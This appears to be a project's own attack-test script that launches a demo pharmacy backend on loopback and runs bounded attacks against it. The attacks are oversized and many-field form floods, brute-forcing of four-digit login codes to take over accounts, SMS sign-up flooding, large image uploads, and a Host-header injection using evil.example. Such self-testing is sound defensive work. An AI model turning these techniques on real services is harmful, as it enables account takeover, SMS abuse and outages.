// Attacks the demo backend as an outsider would, on loopback, and prints what each achieved.
// Bounded: every attack has a request or time budget, and the whole run ends in about two
// minutes. Starts its own backend (PORT, default 8971) on a fresh data folder and stops it.
//   node scripts/attack.mjs
import { spawn } from 'node:child_process';
import fs from 'node:fs';
import http from 'node:http';
import os from 'node:os';
import path from 'node:path';
import Database from 'better-sqlite3';

const port = Number(process.env.PORT ?? 8971);
const origin = `http://127.0.0.1:${port}`;
const dataDir = fs.mkdtempSync(path.join(os.tmpdir(), 'attack-'));

function startBackend() {
  const child = spawn('node', ['--import', 'tsx', 'demo-backend/main.ts'], {
    env: { ...process.env, PORT: String(port), DATA_DIR: dataDir, DEMO_DEV: '1' },
    stdio: ['ignore', 'pipe', 'pipe'],
  });
  let died = '';
  child.stderr.on('data', (chunk) => (died += chunk));
  child.stdout.resume();
  return new Promise((resolve, reject) => {
    const timer = setTimeout(() => reject(new Error('backend did not start')), 20_000);
    child.stdout.once('data', () => {
      clearTimeout(timer);
      resolve({ child, died: () => died });
    });
  });
}

function rssMiB(pid) {
  try {
    const status = fs.readFileSync(`/proc/${pid}/status`, 'utf8');
    return Math.round(Number(/VmRSS:\s+(\d+)/.exec(status)[1]) / 1024);
  } catch {
    return NaN;
  }
}

/** One raw request; never throws: a failure is status 0 with the error's code. */
function request(method, target, { body, headers = {}, agent } = {}) {
  return new Promise((resolve) => {
    const started = performance.now();
    const req = http.request(`${origin}${target}`, { method, headers, agent }, (res) => {
      const chunks = [];
      res.on('data', (c) => chunks.push(c));
      res.on('end', () =>
        resolve({
          status: res.statusCode,
          headers: res.headers,
          body: Buffer.concat(chunks).toString('utf8'),
          ms: performance.now() - started,
        }),
      );
      res.on('error', (e) =>
        resolve({ status: 0, error: e.code, ms: performance.now() - started }),
      );
    });
    req.on('error', (e) => resolve({ status: 0, error: e.code, ms: performance.now() - started }));
    if (body !== undefined) req.end(body);
    else req.end();
  });
}

const formHeaders = { 'Content-Type': 'application/x-www-form-urlencoded; charset=utf-8' };
const post = (endpoint, fields, token, agent) =>
  request('POST', `/api/customer/${endpoint}`, {
    body: new URLSearchParams(fields).toString(),
    headers: { ...formHeaders, ...(token ? { Authorization: `Bearer ${token}` } : {}) },
    agent,
  });
const json = (reply) => {
  try {
    return JSON.parse(reply.body);
  } catch {
    return undefined;
  }
};

async function signUp(phone) {
  await post('registerOTP', { phone, name: 'ضحية' });
  const sms = json(await request('GET', `/dev/sms?phone=${phone}`));
  const done = json(
    await post('register', { phone, otp: sms.code, name: 'ضحية', player_id: 'null' }),
  );
  return done?.data?.token;
}

const pct = (values, p) => {
  if (values.length === 0) return NaN;
  const sorted = [...values].sort((a, b) => a - b);
  return sorted[Math.min(sorted.length - 1, Math.ceil((p / 100) * sorted.length) - 1)];
};
const round = (n) => Math.round(n * 10) / 10;
const results = [];
const report = (name, text) => {
  results.push(`- ${name}: ${text}`);
  console.log(`${name}: ${text}`);
};

const backend = await startBackend();
const pid = backend.child.pid;
try {
  // Customers for the later attacks, made before the floods.
  const token = await signUp('962790001099');
  const victims = ['962790001001', '962790001002', '962790001003'];
  for (const phone of victims) await signUp(phone);

  // 1. Big form values to an open endpoint: the request log keeps them.
  {
    const value = 'a'.repeat(24 * 1024 * 1024);
    const before = rssMiB(pid);
    const statuses = {};
    for (let i = 0; i < 20; i += 1) {
      const r = await post('loginOTP', { phone: value });
      statuses[r.status] = (statuses[r.status] ?? 0) + 1;
    }
    report(
      'big form values (20 × 24 MiB to loginOTP)',
      `RSS ${before} → ${rssMiB(pid)} MiB, replies ${JSON.stringify(statuses)}`,
    );
  }

  // 2. One form of two million empty fields, while another client reads.
  {
    const parts = [];
    for (let i = 0; i < 2_000_000; i += 1) parts.push(`f${i}=`);
    const body = parts.join('&');
    const big = request('POST', '/api/customer/loginOTP', { body, headers: formHeaders });
    await new Promise((r) => setTimeout(r, 50));
    const probe = [];
    let bigDone = false;
    big.then(() => (bigDone = true));
    while (!bigDone && probe.length < 200)
      probe.push((await request('GET', '/api/customer/cities')).ms);
    const reply = await big;
    report(
      `form of 2,000,000 fields (${(body.length / 1e6).toFixed(1)} MB)`,
      `status ${reply.status} after ${round(reply.ms)} ms; slowest read meanwhile ${round(Math.max(0, ...probe))} ms`,
    );
  }

  // 3. Guessing codes: ask for a code, try four, ask again, for 30 s per victim.
  {
    const attack = async (phone) => {
      const started = performance.now();
      let sms = 0;
      while (performance.now() - started < 30_000) {
        const asked = await post('loginOTP', { phone });
        if (asked.status !== 200) {
          await new Promise((r) => setTimeout(r, 20));
          continue;
        }
        sms += 1;
        const userId = json(asked).data.id;
        for (let t = 0; t < 4; t += 1) {
          const otp = String(Math.floor(Math.random() * 10_000)).padStart(4, '0');
          const tried = json(
            await post('login', { phone, otp, user_id: String(userId), player_id: 'null' }),
          );
          if (tried?.success) return { taken: true, s: (performance.now() - started) / 1000, sms };
        }
      }
      return { taken: false, s: 30, sms };
    };
    const outcomes = await Promise.all(victims.map(attack));
    const taken = outcomes.filter((o) => o.taken);
    report(
      'code guessing (3 accounts, 30 s each)',
      `${taken.length} of ${victims.length} taken over` +
        (taken.length
          ? `, median ${round(
              pct(
                taken.map((o) => o.s),
                50,
              ),
            )} s`
          : '') +
        `; most SMS to one victim ${Math.max(...outcomes.map((o) => o.sms))}`,
    );
  }

  // 4. Sign-up code requests for new numbers: rows created in 10 s.
  {
    const started = performance.now();
    let n = 0;
    let sent = 0;
    const worker = async () => {
      while (performance.now() - started < 10_000) {
        const phone = `96278${String(1_000_000 + n++).padStart(7, '0')}`;
        if ((await post('registerOTP', { phone, name: 'x' })).status === 200) sent += 1;
      }
    };
    await Promise.all(Array.from({ length: 8 }, worker));
    const db = new Database(path.join(dataDir, 'demo.sqlite'), { readonly: true });
    const rows = db.prepare('SELECT count(*) AS n FROM customers WHERE registered = 0').get().n;
    db.close();
    report(
      'sign-up code flood (10 s)',
      `${n} requests, ${sent} codes sent, ${rows} unregistered customer rows stored`,
    );
  }

  const branches = json(
    await request('GET', '/api/customer/branches?pharmacy_id=2&zone_id=1', {
      headers: { Authorization: `Bearer ${token}` },
    }),
  );
  const branchId = branches?.data?.[0]?.id;
  const jpeg = (bytes) => {
    const b = Buffer.alloc(bytes);
    for (let i = 0; i < bytes; i += 1) b[i] = (i * 7919) & 0xff;
    b[0] = 0xff;
    b[1] = 0xd8;
    b[2] = 0xff;
    return b.toString('base64');
  };
  const order = (pictureBytes) => ({
    city_id: '1',
    zone_id: '1',
    payment_type: '2',
    branch_id: String(branchId),
    insurance_company_id: '',
    pharmacy_id: '2',
    insurance_image: pictureBytes ? jpeg(pictureBytes) : '',
    prescription_image: pictureBytes ? jpeg(pictureBytes) : '',
    notes: 'x',
    time: '1',
    time_text: 'اليوم (توصيل)',
    payment_method: '1',
    pharmacy_phone: '0790000000',
    pharmacy_name: 'x',
  });

  // 5. A picture over 3.2 MiB.
  {
    const r = await post(
      'order',
      { ...order(0), prescription_image: jpeg(4 * 1024 * 1024) },
      token,
    );
    report('order with a 4 MiB picture', `status ${r.status}`);
  }

  // 6. Reads while 20 orders with two 3 MB pictures are posted.
  {
    const read = () =>
      request('GET', '/api/customer/pharmacies?zone_id=1&page=1', {
        headers: { Authorization: `Bearer ${token}` },
      });
    const idle = [];
    for (let i = 0; i < 100; i += 1) idle.push((await read()).ms);
    const form = new URLSearchParams(order(3_000_000)).toString();
    let posting = true;
    const posts = Promise.all(
      Array.from({ length: 20 }, () =>
        request('POST', '/api/customer/order', {
          body: form,
          headers: { ...formHeaders, Authorization: `Bearer ${token}` },
        }),
      ),
    ).then((r) => ((posting = false), r));
    const busy = [];
    while (posting && busy.length < 2000) busy.push((await read()).ms);
    const placed = (await posts).filter((r) => r.status === 201).length;
    report(
      'pharmacy reads during 20 order posts (2 × 3 MB pictures)',
      `p99 ${round(pct(idle, 99))} ms idle → ${round(pct(busy, 99))} ms busy (${busy.length} reads); ${placed}/20 orders 201`,
    );
  }

  // 7. A client that reuses connections after a pause near five seconds.
  {
    const agents = Array.from(
      { length: 10 },
      () => new http.Agent({ keepAlive: true, maxSockets: 1 }),
    );
    let failed = 0;
    let sent = 0;
    await Promise.all(
      agents.map(async (agent, i) => {
        for (let round = 0; round < 3; round += 1) {
          const r = await post('order', order(0), token, agent);
          sent += 1;
          if (r.status !== 201) failed += 1;
          await new Promise((res) => setTimeout(res, 4960 + ((i * 11 + round * 7) % 80)));
        }
      }),
    );
    for (const a of agents) a.destroy();
    report('keep-alive reuse after ~5 s pauses', `${failed} of ${sent} order posts failed`);
  }

  // 8. The Host header in the SMS text.
  {
    await request('POST', '/api/customer/loginOTP', {
      body: 'phone=962790001001',
      headers: { ...formHeaders, Host: 'evil.example' },
    });
    const sms = json(await request('GET', '/dev/sms?phone=962790001001'));
    report('Host header in the SMS', JSON.stringify(sms?.text?.split('\n').at(-1) ?? sms));
  }

  // 9. Another local page reading the code through CORS.
  {
    const r = await request('GET', '/dev/sms?phone=962790001001', {
      headers: { Origin: 'http://localhost:5555' },
    });
    report(
      'dev endpoint from http://localhost:5555',
      `status ${r.status}, Access-Control-Allow-Origin ${r.headers?.['access-control-allow-origin'] ?? 'none'}`,
    );
    report(
      'security headers',
      ['x-content-type-options', 'referrer-policy', 'content-security-policy']
        .map((h) => `${h}: ${r.headers?.[h] ?? 'none'}`)
        .join('; '),
    );
  }
} finally {
  const alive = backend.child.exitCode === null;
  report(
    'backend after the attacks',
    alive ? `alive, RSS ${rssMiB(pid)} MiB` : `died: ${backend.died().slice(-200)}`,
  );
  backend.child.kill('SIGTERM');
  await new Promise((r) => (backend.child.exitCode === null ? backend.child.once('exit', r) : r()));
  fs.rmSync(dataDir, { recursive: true, force: true });
}
console.log('\n' + results.join('\n'));
